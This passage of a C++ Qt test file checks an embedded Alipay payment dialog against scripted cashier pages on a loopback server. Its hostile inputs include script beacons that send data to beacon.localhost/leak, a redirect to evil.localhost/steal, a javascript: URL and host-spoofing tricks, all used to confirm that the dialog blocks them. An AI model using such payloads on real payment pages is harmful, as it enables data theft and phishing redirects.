// The payment dialog and the page QR resolver in the real browser, against
// scripted cashier pages on the loopback HTTPS server. Chromium sends every
// *.localhost name to 127.0.0.1, so the payment hosts are such names.

#include "UiCommerceTests.h"
#include "tst_AccountStandin.h"

#include "commerce/backend/FakeCommerceBackend.h"
#include "commerce/backend/HttpCommerceBackend.h"
#include "commerce/services/AccountService.h"
#include "commerce/services/RechargeService.h"
#include "support/CommerceStandin.h"
#include "support/EventWait.h"
#include "support/LoopbackHttpsServer.h"
#include "support/ui/UiTestSupport.h"
#include "ui/commerce/EmbeddedPaymentPage.h"
#include "ui/commerce/MemberServicePage.h"
#include "ui/commerce/PaymentQrResolver.h"

#include <QBuffer>
#include <QDialog>
#include <QElapsedTimer>
#include <QLabel>
#include <QMutex>
#include <QPainter>
#include <QPushButton>
#include <QSignalSpy>
#include <QTest>
#include <QTimer>
#include <QWebEngineProfile>
#include <QWebEngineView>

#include <csignal>
#include <memory>
#include <optional>

using namespace TelvoCommerce;
using CommerceUiTest::child;

namespace {

// The text is read at the moment of the call, so the function can stand inside a QTRY macro, which
// evaluates it again on each poll while the dialog changes.
QString statusOf(MemberServicePage &page)
{
    return child<QLabel>(page.paymentDialog(), "commercePaymentStatus")->text();
}

QString hintOf(MemberServicePage &page)
{
    return child<QLabel>(page.paymentDialog(), "commercePaymentHint")->text();
}

QLabel *qrArea(MemberServicePage &page)
{
    return child<QLabel>(page.paymentDialog(), "commercePaymentQrCode");
}

// Reads a dynamic property of the label. A property that was never set gives an invalid QVariant,
// which toBool() turns into false, so "not ready" and "not yet touched" look the same here.
bool qrReady(MemberServicePage &page)
{
    return qrArea(page)->property("paymentQrReady").toBool();
}

QPushButton *confirmButton(MemberServicePage &page)
{
    return child<QPushButton>(page.paymentDialog(), "commerceConfirmPayment");
}

// Gives access to the payment page's own members, such as refusedNavigations(). The cast yields
// null for a page of another class, and the callers use the result directly, so the view must hold
// an EmbeddedPaymentPage when this is called.
Internal::EmbeddedPaymentPage *webPage(MemberServicePage &page)
{
    return qobject_cast<Internal::EmbeddedPaymentPage *>(page.paymentView()->page());
}

// The buffer writes into png through a pointer, so png is declared first and outlives it.
QByteArray pngOf(const QImage &image)
{
    QByteArray png;
    QBuffer buffer(&png);
    buffer.open(QIODevice::WriteOnly);
    image.save(&buffer, "PNG");
    return png;
}

// Leaves the status at the Reply's default. The charset is named because the scripted pages carry
// raw UTF-8 Chinese text with no meta tag of their own.
LoopbackHttpsServer::Reply html(const QByteArray &body)
{
    LoopbackHttpsServer::Reply reply;
    reply.body = body;
    reply.contentType = "text/html; charset=utf-8";
    return reply;
}

// Runs the resolver's snapshot script against a piece of HTML without the server: setHtml() takes
// the text directly and the base URL makes the page report itself as the cashier address. An empty
// map comes back when the load or the script's answer times out, so a caller sees that as failed
// comparisons of the values it expects.
QVariantMap runSnapshot(QWebEnginePage &page, const QString &pageHtml)
{
    // Made before setHtml() so that the signal can't slip by. It also fires for a failed load, so
    // the wait shows that loading ended, not that it succeeded.
    QSignalSpy loaded(&page, &QWebEnginePage::loadFinished);
    page.setHtml(pageHtml, QUrl(QStringLiteral("https://pay.localhost/cashier")));
    if (!loaded.wait(TestSupport::kEventWaitMs))
        return {};
    // The answer may arrive after this function has given up and returned, so it goes into shared
    // state that the callback keeps alive. The optional tells "no answer yet" from an answer that
    // is an empty map.
    const auto snapshot = std::make_shared<std::optional<QVariantMap>>();
    page.runJavaScript(paymentResolverSnapshotScript(),
                       [snapshot](const QVariant &result) { *snapshot = result.toMap(); });
    if (!QTest::qWaitFor([&] { return snapshot->has_value(); }, TestSupport::kEventWaitMs))
        return {};
    return **snapshot;
}

} // namespace

// Drives the payment dialog of one shared MemberServicePage with the browser running behind it. A
// test scripts the cashier page with serveCashier(), shows a session, and then waits on labels,
// properties or the server's request list. A form session travels from the dialog to a POST at
// gw.pay.localhost, by a 302 to the cashier host, and from there into the snapshots that look for
// a code. The handler runs on the server's thread, so the members it shares with the tests are
// guarded by m_mutex.
class PaymentDialogTest : public QObject
{
    Q_OBJECT

    LoopbackHttpsServer m_server;
    // Read on the server's thread.
    mutable QMutex m_mutex;
    QByteArray m_cashier; // the page the gateway's redirect leads to
    QByteArray m_cashierHost = "pay.localhost"; // where that redirect leads
    bool m_holdGateway = false;
    // The server's request count at the last serveCashier(). requests() skips that many entries,
    // so what earlier tests asked for doesn't count against the present one.
    int m_requestBase = 0;
    // Shared by most tests, so a test that signs in or sets a catalog must put both back before it
    // ends. Tests that need other timings build a page of their own, since the timings go in
    // through the constructor.
    std::unique_ptr<MemberServicePage> m_page;
    BuildSettings m_settings;

    QString host(const char *name) const
    {
        return QStringLiteral("https://%1:%2").arg(QString::fromLatin1(name)).arg(m_server.port());
    }

    // The payment form as the service would send it, posting to the gateway host. The optional
    // extra markup lands inside the form element. Both places are filled by one two-argument arg()
    // call, which works in a single pass, so a percent sequence inside extra is not taken for
    // another placeholder.
    QString form(const QString &extra = {}) const
    {
        return QStringLiteral("<form id=\"pay\" name=\"punchout_form\" method=\"post\" action=\"%1/gateway.do?charset=utf-8\">"
                              "<input type=\"hidden\" name=\"biz_content\" value=\"{&quot;out_trade_no&quot;:&quot;T1&quot;}\">"
                              "<input type=\"submit\" value=\"立即支付\">%2</form>")
            .arg(host("gw.pay.localhost"), extra);
    }

    // Builds a session that pays by form: paymentUrl and paymentFormAction keep their defaults.
    // The id order-1 is what the confirmation signal is later checked for, and 1230 cents match
    // the ￥12.30 on the cashier page.
    PurchaseSession formSession(const QString &formText) const
    {
        PurchaseSession session;
        session.order.id = QStringLiteral("order-1");
        session.order.orderNumber = QStringLiteral("T20260301");
        session.order.amountCents = 1230;
        session.intent.orderId = session.order.id;
        session.intent.orderNumber = session.order.orderNumber;
        session.intent.paymentForm = formText;
        return session;
    }

    // Entries keep the port, as in pay.localhost:40000, and a host asked twice appears twice.
    QStringList hostsSeen() const
    {
        QStringList hosts;
        for (const auto &request : requests())
            hosts << QString::fromLatin1(request.header("Host"));
        return hosts;
    }

    // The colon closes the name: "pay.localhost:" matches neither gw.pay.localhost:40000, which
    // starts differently, nor pay.localhost.evil.localhost:40000, where a dot follows. Without it
    // the second would count as a hit.
    bool hostSeen(const char *name) const
    {
        for (const QString &h : hostsSeen())
            if (h.startsWith(QString::fromLatin1(name) + QLatin1Char(':')))
                return true;
        return false;
    }

    // Sets the page that the cashier address serves from now on and starts a new count for
    // requests(). The page is not reset between tests, so a test that depends on its content, or
    // on the request list, has to call this first.
    void serveCashier(const QByteArray &page)
    {
        // Never the server's lock under ours: its thread takes them the other way round.
        const int base = m_server.requestCount();
        QMutexLocker lock(&m_mutex);
        m_cashier = page;
        m_requestBase = base;
    }

    void redirectGatewayTo(const QByteArray &hostName)
    {
        QMutexLocker lock(&m_mutex);
        m_cashierHost = hostName;
    }

    // Affects gateway replies built after the call. A reply that is already held stays held until
    // m_server.release(), so turning this off is not enough to let it go.
    void holdGateway(bool hold)
    {
        QMutexLocker lock(&m_mutex);
        m_holdGateway = hold;
    }

    // Takes no lock: m_requestBase is used by the tests' own thread and not by the handler.
    // Holding m_mutex here would also take the server's lock under it, the order that
    // serveCashier() avoids.
    QList<LoopbackHttpsServer::Request> requests() const
    {
        return m_server.requests().mid(m_requestBase);
    }

    // Rejects the dialog as a user closing it would. One that doesn't exist yet or is already
    // closed is left alone, so cleanup() can call this after a test that closed its dialog itself,
    // and an accepted result stays as it was.
    void closeDialog(MemberServicePage &page)
    {
        if (page.paymentDialog() && page.paymentDialog()->isVisible())
            page.paymentDialog()->reject();
    }

private Q_SLOTS:
    // Starts the server, then fills m_settings, then builds the page from them; the page takes the
    // settings in its constructor, so they have to be complete by then.
    void initTestCase()
    {
        QString error;
        QVERIFY2(m_server.start(&error), qPrintable(error));
        m_server.setHandler([this](const LoopbackHttpsServer::Request &request) {
            // The Host header carries the port, so it is cut off at the colon before the
            // comparisons below.
            const QByteArray hostName = request.header("Host").split(':').value(0);
            // The first hop of a form payment. The 302 makes the browser go on to the cashier with
            // a GET, at whichever host the running test has chosen.
            if (hostName == "gw.pay.localhost" && request.method == "POST") {
                LoopbackHttpsServer::Reply redirect;
                redirect.status = 302;
                redirect.contentType = "text/html";
                QMutexLocker lock(&m_mutex);
                const QByteArray location = QStringLiteral("https://%1:%2/cashier")
                                                .arg(QString::fromLatin1(m_cashierHost))
                                                .arg(m_server.port())
                                                .toLatin1();
                redirect.headers.append({"Location", location});
                // A held redirect keeps the payment between the posted form and the cashier page
                // until the server is released, which lets a test close the dialog at exactly that
                // point.
                redirect.holdUntilReleased = m_holdGateway;
                return redirect;
            }
            if (hostName == "pay.localhost" && request.path.startsWith("/cashier")) {
                QMutexLocker lock(&m_mutex);
                return html(m_cashier);
            }
            // A black square on white, not a readable code: the tests that use it look at where
            // the picture is shown, not at what it says.
            if (hostName == "pay.localhost" && request.path == "/qr.png") {
                QImage picture(200, 200, QImage::Format_RGB32);
                picture.fill(Qt::white);
                // The painter is a temporary that ends with this statement, so the drawing is
                // finished before pngOf() reads the image.
                QPainter(&picture).fillRect(40, 40, 120, 120, Qt::black);
                LoopbackHttpsServer::Reply reply;
                reply.body = pngOf(picture);
                reply.contentType = "image/png";
                return reply;
            }
            // Hosts the tests must not reach, such as beacon.localhost and evil.localhost, would
            // end up here. Their names resolve and the server answers them, so a stray request
            // turns up in the request list instead of failing unseen in the browser.
            return LoopbackHttpsServer::Reply::json(404, "{}");
        });
        m_settings = BuildSettings::defaults();
        m_settings.paymentMainHost = QStringLiteral("pay.localhost");
        m_settings.paymentStaticHost = QStringLiteral("paystatic.localhost");
        m_settings.serviceDomain = QStringLiteral("service.localhost");
        // The QR host lies below the main host, so the URL rows can show that the QR check is the
        // narrower one: gw.pay.localhost passes as a page but not as a code.
        m_settings.paymentQrHost = QStringLiteral("qr.pay.localhost");
        // The extraction cap is a timer: here only the page's events end a wait.
        PaymentTimings uncapped;
        // Ten times the wait used by the tests, so a QTRY in a test gives up long before the cap
        // could end the extraction and change the dialog's texts.
        uncapped.extractionCapMs = 10 * TestSupport::kEventWaitMs;
        m_page = std::make_unique<MemberServicePage>(m_settings, nullptr, uncapped);
        m_page->resize(760, 640);
        m_page->show();
    }

    void cleanupTestCase()
    {
        // The web page goes before its profile: no warning about a page left behind.
        QTest::failOnWarning(QRegularExpression(QStringLiteral("still not deleted")));
        m_page.reset();
    }

    // QtTest runs this after each test function and data row, also after a failed one, so the next
    // starts with a closed dialog, a gateway that answers at once and the normal cashier host. The
    // hold is lifted before release(), so a gateway reply built after the release isn't held
    // again.
    void cleanup()
    {
        if (m_page)
            closeDialog(*m_page);
        holdGateway(false);
        redirectGatewayTo("pay.localhost");
        m_server.release();
    }

    // Each row goes through two checks: whether the web view may go to the address, and whether
    // the address may be shown as a payment code. They are independent, as the alipay row shows,
    // which is refused as a page and accepted as a code.
    void pageUrlChecks_data()
    {
        QTest::addColumn<QString>("url");
        QTest::addColumn<bool>("page");
        QTest::addColumn<bool>("qr");
        QTest::newRow("data") << "data:text/html,x" << true << false;
        QTest::newRow("about") << "about:blank" << true << false;
        QTest::newRow("main domain") << "https://pay.localhost/cashier" << true << false;
        QTest::newRow("subdomain") << "https://gw.pay.localhost/x" << true << false;
        QTest::newRow("static") << "https://a.paystatic.localhost/x.png" << true << false;
        // QUrl keeps host names in lower case, so the spelling in capitals has to match the
        // configured host.
        QTest::newRow("service") << "https://SERVICE.localhost/" << true << false;
        // Ends with the text "pay.localhost" but has no dot before it. A plain comparison of
        // endings would let it through.
        QTest::newRow("look-alike") << "https://evilpay.localhost/" << false << false;
        // The reverse case: the listed host stands at the front, while the domain that counts is
        // at the end.
        QTest::newRow("suffix trick") << "https://pay.localhost.evil.localhost/" << false << false;
        QTest::newRow("user info") << "https://user@pay.localhost/" << false << false;
        QTest::newRow("http") << "http://pay.localhost/" << false << false;
        QTest::newRow("javascript") << "javascript:alert(1)" << false << false;
        QTest::newRow("qr host") << "https://qr.pay.localhost/bax1" << true << true;
        QTest::newRow("qr subdomain") << "https://m.qr.pay.localhost/bax1" << true << true;
        QTest::newRow("qr user info") << "https://u:p@qr.pay.localhost/bax1" << false << false;
        // QUrl lowers the scheme too, so the capitals are accepted. The next row differs by one
        // letter and is refused, so the scheme must match as a whole and not by its beginning.
        QTest::newRow("alipay") << "ALIPAY://platformapi/startapp?x=1" << false << true;
        QTest::newRow("alipays") << "alipays://platformapi/startapp" << false << false;
        QTest::newRow("relative") << "/qr" << false << false;
    }
    void pageUrlChecks()
    {
        QFETCH(QString, url);
        QFETCH(bool, page);
        QFETCH(bool, qr);
        QCOMPARE(isAllowedPaymentPageUrl(QUrl(url), m_settings), page);
        QCOMPARE(isResolvedPaymentQrUrlAllowed(QUrl(url), m_settings), qr);
    }

    // Checks the three places from which the snapshot takes an amount: the visible text, JSON
    // inside a script, and a named input field. The profile is declared before the page, so the
    // page is destroyed first, as Qt WebEngine requires.
    void snapshotReadsAmounts()
    {
        QWebEngineProfile profile;
        QWebEnginePage page(&profile);
        QVariantMap snapshot =
            runSnapshot(page, QStringLiteral("<html><head><title>收银台</title></head><body><p>应付金额 ￥12.30 元</p>"
                                             "<img src=\"https://pay.localhost/logo.png\" alt=\"logo\" width=\"10\">"
                                             "<a href=\"https://pay.localhost/help\">帮助</a></body></html>"));
        QCOMPARE(snapshot.value(QStringLiteral("amount")).toString(), QStringLiteral("12.30"));
        QCOMPARE(snapshot.value(QStringLiteral("title")).toString(), QStringLiteral("收银台"));
        QCOMPARE(snapshot.value(QStringLiteral("href")).toString(), QStringLiteral("https://pay.localhost/cashier"));
        // The logo and the help link are reported although neither is a payment code. A filled
        // imageUrl or qrUrl is therefore just a candidate, and whether it may be shown is decided
        // by separate checks.
        QCOMPARE(snapshot.value(QStringLiteral("imageUrl")).toString(), QStringLiteral("https://pay.localhost/logo.png"));
        QCOMPARE(snapshot.value(QStringLiteral("qrUrl")).toString(), QStringLiteral("https://pay.localhost/help"));
        QVERIFY(snapshot.value(QStringLiteral("textSnippet")).toString().contains(QStringLiteral("应付金额")));
        QVERIFY(snapshot.value(QStringLiteral("imageDataUrl")).toString().isEmpty());

        // The visible text holds no number here, so the amount has to come from the script's
        // total_amount. It is passed on as written: 9.9 is not padded to 9.90.
        snapshot = runSnapshot(page, QStringLiteral("<html><body><p>订单</p><script>var cfg = {\"total_amount\":\"9.9\"};"
                                                    "</script></body></html>"));
        QCOMPARE(snapshot.value(QStringLiteral("amount")).toString(), QStringLiteral("9.9"));
        snapshot = runSnapshot(page, QStringLiteral("<html><body><input name=\"payAmount\" value=\"45.6\"></body></html>"));
        QCOMPARE(snapshot.value(QStringLiteral("amount")).toString(), QStringLiteral("45.6"));
    }

    // Goes through three attempts in one dialog: the first with a browser that may still have to
    // start, the second after the blank page has loaded, the third without waiting for it.
    void formPaymentShowsCanvasPicture()
    {
        // The service's form carries a script and an onload handler: neither runs,
        // since only the rebuilt page is loaded, and the payment still goes through.
        const QString beacon = host("beacon.localhost") + QStringLiteral("/leak");
        // Tries three requests from script and handler, and the script inside the form would point
        // the form itself at the beacon. If one of them ran, beacon.localhost would appear among
        // the hosts seen.
        const QString hostile = QStringLiteral("<body onload=\"navigator.sendBeacon('%1')\">"
                                               "<script>fetch('%1');new Image().src='%1';</script>")
                                    .arg(beacon)
                                + form(QStringLiteral("<script>document.forms[0].action='%1'</script>").arg(beacon));
        // The page offers both a canvas and an alipay link. The module count of 0 checked below
        // shows that the canvas picture won, since a code drawn from the link would have a count
        // of at least 21.
        serveCashier("<html><body><p>￥12.30</p><canvas id=\"c\" width=\"200\" height=\"200\"></canvas>"
                     "<a href=\"alipay://platformapi/startapp?appId=20000067\">打开支付宝</a><script>"
                     "const g=document.getElementById('c').getContext('2d');g.fillStyle='#fff';g.fillRect(0,0,200,200);"
                     "g.fillStyle='#000';g.fillRect(30,30,140,140);</script></body></html>");
        MemberServicePage &page = *m_page;
        QElapsedTimer clock;
        clock.start();
        page.showPurchaseSession(formSession(hostile));
        QVERIFY(page.paymentDialog()->isVisible());
        // Checked straight after showing the session: confirming has to stay impossible until
        // there is a code to pay with, and is checked again once the code is ready.
        QCOMPARE(confirmButton(page)->isEnabled(), false);
        QVERIFY(!child<QPushButton>(page.paymentDialog(), "commerceOpenPayment")->isHidden());
        QTRY_VERIFY2_WITH_TIMEOUT(qrReady(page), qPrintable(statusOf(page) + QLatin1Char('|') + hintOf(page) + QLatin1Char('|') + hostsSeen().join(QLatin1Char(' ')) + QLatin1Char('|') + page.paymentView()->url().toString().left(200)), TestSupport::kEventWaitMs);
        qInfo("form loaded to code shown (first dialog, browser start included): %lld ms", clock.elapsed());
        QCOMPARE(qrArea(page)->property("paymentQrModuleCount").toInt(), 0);
        QVERIFY(!qrArea(page)->pixmap().isNull());
        QCOMPARE(qrArea(page)->property("commerceEmptyState").toBool(), false);
        QCOMPARE(statusOf(page), QStringLiteral("状态：等待支付"));
        QCOMPARE(hintOf(page), QStringLiteral("请使用支付宝扫码，完成支付后点击“我已完成支付”。"));
        QVERIFY(confirmButton(page)->isEnabled());
        // The picture is drawn in the dialog's own label, so the web view stays hidden. A provider
        // image takes the other way, with the view shown and the label hidden.
        QVERIFY(page.paymentView()->isHidden());
        QVERIFY(hostSeen("gw.pay.localhost"));
        QVERIFY(hostSeen("pay.localhost"));
        // That nothing was sent can't be waited for as an event, so a late beacon gets a fixed 200
        // ms to arrive before the list is read.
        QTest::qWait(200);
        QVERIFY2(!hostSeen("beacon.localhost"), qPrintable(hostsSeen().join(QLatin1Char(' '))));

        QSignalSpy confirm(&page, &MemberServicePage::paymentConfirmationRequested);
        QTest::mouseClick(confirmButton(page), Qt::LeftButton);
        QCOMPARE(confirm.count(), 1);
        QCOMPARE(confirm.first().first().toString(), QStringLiteral("order-1"));

        // A second attempt in the same dialog, its browser already running,
        // once the blank page of the closed dialog has finished loading.
        QSignalSpy blankLoaded(page.paymentView(), &QWebEngineView::loadFinished);
        closeDialog(page);
        QTRY_COMPARE(page.paymentView()->url(), QUrl(QStringLiteral("about:blank")));
        QVERIFY(QTest::qWaitFor([&] { return !blankLoaded.isEmpty(); }, TestSupport::kEventWaitMs));
        clock.restart();
        page.showPurchaseSession(formSession(form()));
        QTRY_VERIFY2_WITH_TIMEOUT(qrReady(page), qPrintable(statusOf(page) + QLatin1Char('|') + hintOf(page) + QLatin1Char('|') + page.paymentView()->url().toString().left(200)), TestSupport::kEventWaitMs);
        qInfo("form loaded to code shown (browser running): %lld ms", clock.elapsed());

        // A third at once, while the closed dialog's blank page may still load.
        closeDialog(page);
        // With no wait here, a finish signal of the blank page may still arrive during this
        // attempt and must not be taken for the payment page's own.
        page.showPurchaseSession(formSession(form()));
        QTRY_VERIFY2_WITH_TIMEOUT(qrReady(page), qPrintable(statusOf(page) + QLatin1Char('|') + hintOf(page)), TestSupport::kEventWaitMs);
    }

    // The cashier page offers its code as an image. The dialog then shows the web view with a
    // small page of its own around that image, whose content policy allows pictures from the
    // cashier's origin and denies the rest by default.
    void formPaymentShowsProviderImageInLockedPage()
    {
        serveCashier(QStringLiteral("<html><body><img class=\"qrcode\" src=\"https://pay.localhost:%1/qr.png\" "
                                    "width=\"200\" height=\"200\"></body></html>")
                         .arg(m_server.port())
                         .toUtf8());
        MemberServicePage &page = *m_page;
        page.showPurchaseSession(formSession(form()));
        QTRY_VERIFY_WITH_TIMEOUT(!page.paymentView()->isHidden(), TestSupport::kEventWaitMs);
        QVERIFY(qrReady(page));
        QVERIFY(qrArea(page)->isHidden());
        QCOMPARE(qrArea(page)->property("paymentQrModuleCount").toInt(), 0);
        QCOMPARE(statusOf(page), QStringLiteral("状态：等待支付"));
        QVERIFY(confirmButton(page)->isEnabled());
        // One question at a time, and answers that outlive this function
        // write into state they share, never into its stack.
        const auto shown = std::make_shared<QString>();
        const auto asked = std::make_shared<bool>(false);
        QTRY_VERIFY_WITH_TIMEOUT(
            [&] {
                // toHtml() answers later, while this lambda is polled many times. The flag lets a
                // new question out once the last is answered, so the text is refreshed until the
                // locked page has replaced the cashier page.
                if (!*asked) {
                    *asked = true;
                    webPage(page)->toHtml([shown, asked](const QString &text) {
                        *shown = text;
                        *asked = false;
                    });
                }
                return shown->contains(QStringLiteral("img-src https://pay.localhost:%1;").arg(m_server.port()));
            }(),
            TestSupport::kEventWaitMs);
        QVERIFY(shown->contains(QStringLiteral("default-src 'none'")));
        QVERIFY(shown->contains(QStringLiteral("alt=\"支付宝付款二维码\"")));
        // The picture was fetched from inside that page.
        QTRY_VERIFY_WITH_TIMEOUT(
            [&] {
                for (const auto &request : requests())
                    if (request.path == "/qr.png")
                        return true;
                return false;
            }(),
            TestSupport::kEventWaitMs);
        // The address is checked on this direct call as well: the first is refused for its host,
        // the second for plain http although its host is listed.
        QVERIFY(!page.showResolvedPaymentImage(QUrl(QStringLiteral("https://evil.localhost/qr.png"))));
        QVERIFY(!page.showResolvedPaymentImage(QUrl(QStringLiteral("http://pay.localhost/qr.png"))));
    }

    // The popup's address is on the cashier's own host, which is allowed as a page, so the host
    // check would not stop it. What keeps it out is that the page opens no windows.
    void formPaymentDrawsLinkAndOpensNoWindow()
    {
        // Only an alipay link, and a page that tries to open a window.
        const QByteArray link = "alipay://platformapi/startapp?saId=10000007&qrcode=https%3A%2F%2Fqr.pay.localhost%2Fbax08";
        serveCashier("<html><body><p>扫码付款</p><a id=\"l\" href=\"" + link + "\">打开支付宝</a><script>"
                     "window.open('https://pay.localhost:" + QByteArray::number(m_server.port()) + "/popup');"
                     "</script></body></html>");
        MemberServicePage &page = *m_page;
        page.showPurchaseSession(formSession(form()));
        QTRY_VERIFY_WITH_TIMEOUT(qrReady(page), TestSupport::kEventWaitMs);
        const int modules = qrArea(page)->property("paymentQrModuleCount").toInt();
        // 21 modules a side is the smallest QR code there is. A count above 0 also tells that the
        // code was drawn from the link and not copied as a picture.
        QVERIFY(modules >= 21);
        // The content is compared where zbar is present; elsewhere the module count has to do.
        if (zbarAvailable())
            QCOMPARE(decodeQr(qrArea(page)->pixmap().toImage()), QString::fromLatin1(link));
        QTest::qWait(300);
        for (const auto &request : requests())
            QVERIFY(request.path != "/popup");
        QCOMPARE(page.paymentView()->url().host(), QStringLiteral("pay.localhost"));
    }

    // Two ways to leave for a host that isn't listed, with the same result for the user. In the
    // first row the cashier body plays no part, since the redirect never leads to it.
    void providerLeavingForUnlistedHostIsRefused_data()
    {
        QTest::addColumn<QByteArray>("cashierHost");
        QTest::addColumn<QByteArray>("cashier");
        // The redirect of the submitted form is stopped by the form page's own
        // policy before the page is asked; the cashier page's navigation by the page.
        QTest::addColumn<bool>("pageRefuses");
        QTest::newRow("gateway redirects away")
            << QByteArray("evil.localhost") << QByteArray("<html><body><p>扫码付款</p></body></html>") << false;
        QTest::newRow("cashier page leaves")
            << QByteArray("pay.localhost")
            << QByteArray("<html><body><p>扫码付款</p><script>location.href='https://evil.localhost:%1/steal';</script></body></html>")
            << true;
    }
    void providerLeavingForUnlistedHostIsRefused()
    {
        QFETCH(QByteArray, cashierHost);
        QFETCH(QByteArray, cashier);
        QFETCH(bool, pageRefuses);
        redirectGatewayTo(cashierHost);
        // Puts the server's port into the script's address. The first row has no placeholder and
        // passes unchanged.
        serveCashier(cashier.replace("%1", QByteArray::number(m_server.port())));
        MemberServicePage &page = *m_page;
        page.showPurchaseSession(formSession(form()));
        QTRY_COMPARE_WITH_TIMEOUT(hintOf(page), QStringLiteral("支付宝付款页地址未通过安全校验，请重新创建订单。"),
                                  TestSupport::kEventWaitMs);
        QCOMPARE(statusOf(page), QStringLiteral("状态：二维码生成失败"));
        QCOMPARE(qrArea(page)->text(), QStringLiteral("支付宝二维码生成失败\n请点击下方按钮重试"));
        QVERIFY(!qrReady(page));
        QVERIFY(!confirmButton(page)->isEnabled());
        QVERIFY(!child<QPushButton>(page.paymentDialog(), "commerceOpenPayment")->isHidden());
        // The main frame was held: nothing was asked of the unlisted host.
        if (pageRefuses) {
            QVERIFY(!webPage(page)->refusedNavigations().isEmpty());
            QCOMPARE(webPage(page)->refusedNavigations().last().host(), QStringLiteral("evil.localhost"));
        }
        QVERIFY(page.paymentView()->url().host() != QStringLiteral("evil.localhost"));
        QVERIFY2(!hostSeen("evil.localhost"), qPrintable(hostsSeen().join(QLatin1Char(' '))));
    }

    // Both forms are refused before anything is sent, so the dialog's texts are compared at once,
    // without a QTRY.
    void refusedFormAndRetry()
    {
        // The content doesn't matter here. The call sets the request base, without which the empty
        // list expected at the end would hold the requests of earlier tests.
        serveCashier({});
        MemberServicePage &page = *m_page;
        PurchaseSession session = formSession(form());
        // other.pay.localhost lies under the listed main host just as the form's gw.pay.localhost
        // does. What is refused is that the announced action and the one in the form differ.
        session.intent.paymentFormAction = QUrl(host("other.pay.localhost") + QStringLiteral("/gateway.do"));
        page.showPurchaseSession(session);
        QCOMPARE(statusOf(page), QStringLiteral("状态：打开失败"));
        QCOMPARE(hintOf(page), QStringLiteral("支付表单地址校验失败"));
        QCOMPARE(qrArea(page)->text(), QStringLiteral("支付二维码生成失败\n请关闭后重试"));
        QVERIFY(!confirmButton(page)->isEnabled());
        auto *retry = child<QPushButton>(page.paymentDialog(), "commerceOpenPayment");
        QVERIFY(!retry->isHidden());
        // The retry goes through the same check with the same session, so it has to end in the
        // same failure and not in a submitted form.
        QTest::mouseClick(retry, Qt::LeftButton);
        QCOMPARE(statusOf(page), QStringLiteral("状态：打开失败"));

        page.showPurchaseSession(formSession(QStringLiteral("<form action=\"http://gw.pay.localhost/x\"></form>")));
        QCOMPARE(statusOf(page), QStringLiteral("状态：打开失败"));
        QCOMPARE(hintOf(page), QStringLiteral("支付表单的 HTTPS 目标地址无效"));
        QTest::qWait(100);
        QVERIFY(requests().isEmpty());
    }

    void renderProcessEndAndNewAttempt()
    {
        serveCashier("<html><body><p>正在加载</p></body></html>");
        MemberServicePage &page = *m_page;
        page.showPurchaseSession(formSession(form()));
        // The opening bracket belongs to the progress count, so this status means that snapshots
        // are under way. The page has no code, which keeps the dialog in that stage while its
        // render process is ended.
        QTRY_VERIFY_WITH_TIMEOUT(statusOf(page).startsWith(QStringLiteral("状态：正在提取支付宝二维码（")), TestSupport::kEventWaitMs);
        const qint64 pid = webPage(page)->renderProcessPid();
        // renderProcessPid() is 0 when there is no process, and kill() with 0 signals the caller's
        // whole process group, which would end the test program itself.
        QVERIFY(pid > 0);
        ::kill(pid_t(pid), SIGKILL);
        QTRY_COMPARE_WITH_TIMEOUT(hintOf(page), QStringLiteral("支付宝二维码解析进程异常结束，请重新生成。"), TestSupport::kEventWaitMs);
        QCOMPARE(statusOf(page), QStringLiteral("状态：二维码生成失败"));
        QCOMPARE(qrArea(page)->text(), QStringLiteral("支付宝二维码生成失败\n请点击下方按钮重试"));
        QVERIFY(!confirmButton(page)->isEnabled());

        // Scripted before the click, since the retry fetches the cashier page anew. This time it
        // has a canvas, so the same dialog must recover and reach a code.
        serveCashier("<html><body><canvas id=\"c\" width=\"160\" height=\"160\"></canvas><script>"
                     "document.getElementById('c').getContext('2d').fillRect(10,10,50,50);</script></body></html>");
        QTest::mouseClick(child<QPushButton>(page.paymentDialog(), "commerceOpenPayment"), Qt::LeftButton);
        QCOMPARE(statusOf(page), QStringLiteral("状态：正在加载支付宝付款页"));
        QTRY_VERIFY_WITH_TIMEOUT(qrReady(page), TestSupport::kEventWaitMs);
        QCOMPARE(qrArea(page)->property("paymentQrModuleCount").toInt(), 0);
    }

    // Closes the dialog at two moments when an answer is still due, from the gateway and from a
    // snapshot, and checks that the late answer changes nothing.
    void closingDropsLateAnswers()
    {
        serveCashier("<html><body><p>无二维码</p></body></html>");
        MemberServicePage &page = *m_page;
        // Closed while the gateway has not answered yet.
        holdGateway(true);
        page.showPurchaseSession(formSession(form()));
        // One held reply means that the form has been posted and its redirect is waiting, so the
        // dialog closes in the middle of the load.
        QTRY_VERIFY_WITH_TIMEOUT(m_server.heldCount() == 1, TestSupport::kEventWaitMs);
        closeDialog(page);
        QTRY_COMPARE_WITH_TIMEOUT(page.paymentView()->url(), QUrl(QStringLiteral("about:blank")), TestSupport::kEventWaitMs);
        m_server.release();
        // The released redirect gets time to arrive. The view must still be on the blank page
        // afterwards and not on the cashier.
        QTest::qWait(300);
        QCOMPARE(page.paymentView()->url(), QUrl(QStringLiteral("about:blank")));
        QVERIFY(page.paymentView()->isHidden());
        QVERIFY(!qrReady(page));

        // Closed with a snapshot's answer still on its way.
        holdGateway(false);
        page.showPurchaseSession(formSession(form()));
        auto *snapshotTimer = page.paymentDialog()->findChild<QTimer *>(QStringLiteral("commercePaymentSnapshotTimer"));
        QVERIFY(snapshotTimer);
        QString statusAtClose;
        // Qt calls slots in the order of their connection, so a handler that the dialog connected
        // earlier has run before this one closes the dialog. The status is saved before the close,
        // for comparison once the late answer has had time to come in.
        const auto connection = connect(snapshotTimer, &QTimer::timeout, this, [&] {
            statusAtClose = statusOf(page);
            closeDialog(page);
        });
        QTRY_VERIFY_WITH_TIMEOUT(!page.paymentDialog()->isVisible(), TestSupport::kEventWaitMs);
        // The lambda refers to locals of this function while the timer lives on with the shared
        // page, so the connection has to end here.
        disconnect(connection);
        QTest::qWait(400);
        QCOMPARE(statusOf(page), statusAtClose);
        // The progress count out of 18 would appear if the late snapshot had still been evaluated.
        QVERIFY(!statusOf(page).contains(QStringLiteral("/18")));
        QTRY_COMPARE(page.paymentView()->url(), QUrl(QStringLiteral("about:blank")));

        // "我已完成支付" after the order was forgotten sends nothing.
        QSignalSpy confirm(&page, &MemberServicePage::paymentConfirmationRequested);
        // Emits clicked directly. A simulated mouse click would not get past a hidden or disabled
        // button, and the point here is that the handler itself finds no order to confirm.
        QMetaObject::invokeMethod(confirmButton(page), "clicked");
        QCOMPARE(confirm.count(), 0);
    }

